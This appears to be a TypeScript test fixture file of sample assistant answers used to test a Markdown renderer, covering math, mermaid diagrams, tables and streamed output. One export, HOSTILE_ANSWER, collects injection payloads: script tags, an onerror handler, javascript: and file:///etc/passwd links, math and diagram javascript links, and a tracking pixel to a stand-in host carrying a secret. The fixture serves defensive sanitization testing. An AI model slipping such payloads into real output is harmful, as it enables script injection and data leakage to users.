/** An answer using every heavy part of the Markdown view: math, a diagram, code, a table and a link. */
export const RICH_ANSWER = [
  "## Pricing math",
  "",
  "The yearly saving is $$s = 12 \\times (c_{old} - c_{new})$$ per seat.",
  "",
  "```mermaid",
  "graph TD",
  "  Lead --> Demo",
  "  Demo --> Deal",
  "```",
  "",
  "```ts",
  "const saving = (old: number, next: number) => 12 * (old - next);",
  "```",
  "",
  "| Plan | Seats |",
  "| --- | --- |",
  "| Team | 10 |",
  "| Business | 50 |",
  "",
  "Read [the case study](https://example.com/case-study).",
].join("\n");

/** An answer without a formula, though it names prices in dollars: single dollars are text, not math. */
export const PLAIN_ANSWER = [
  "## Pricing",
  "",
  "Team costs $40 per seat and Business $65, so 10 seats save $250 a month.",
  "",
  "| Plan | Seats |",
  "| --- | --- |",
  "| Team | 10 |",
].join("\n");

/** An answer that tries every way out of the page: script, image handler, script and file links, tracking image. */
export const HOSTILE_ANSWER = [
  "Intro <script>window.escaped = 'script'</script> text.",
  "",
  '<img src="x" onerror="window.escaped = \'img\'">',
  "",
  "[run](javascript:window.escaped='link') and [secrets](file:///etc/passwd) and [data](data:text/html,x)",
  "",
  "$$\\href{javascript:window.escaped='math'}{math link}$$",
  "",
  "```mermaid",
  "graph TD",
  "  A --> B",
  "  click A href \"javascript:window.escaped='diagram'\"",
  "```",
  "",
  "![tracker](https://tracker.example/pixel.png?q=secret)",
].join("\n");

/** A long streamed answer of mixed Markdown, cut into model-sized pieces of a few characters. */
export function streamedPieces(count: number): string[] {
  const section = (index: number) =>
    [
      `### Step ${index}`,
      "",
      `Ask about **budget** and *timeline*, then confirm the ${index} stakeholders.`,
      "",
      "- Open with the pain point",
      "- Quantify the cost of waiting",
      "",
      "```python",
      `def step_${index}(deal):`,
      "    return deal.value * 0.9",
      "```",
      "",
      "| Signal | Action |",
      "| --- | --- |",
      `| price | offer ${index} |`,
      "",
    ].join("\n");
  const pieces: string[] = [];
  for (let index = 1; pieces.length < count; index += 1) {
    const text = section(index);
    for (let at = 0; at < text.length && pieces.length < count; at += 4) pieces.push(text.slice(at, at + 4));
  }
  return pieces;
}
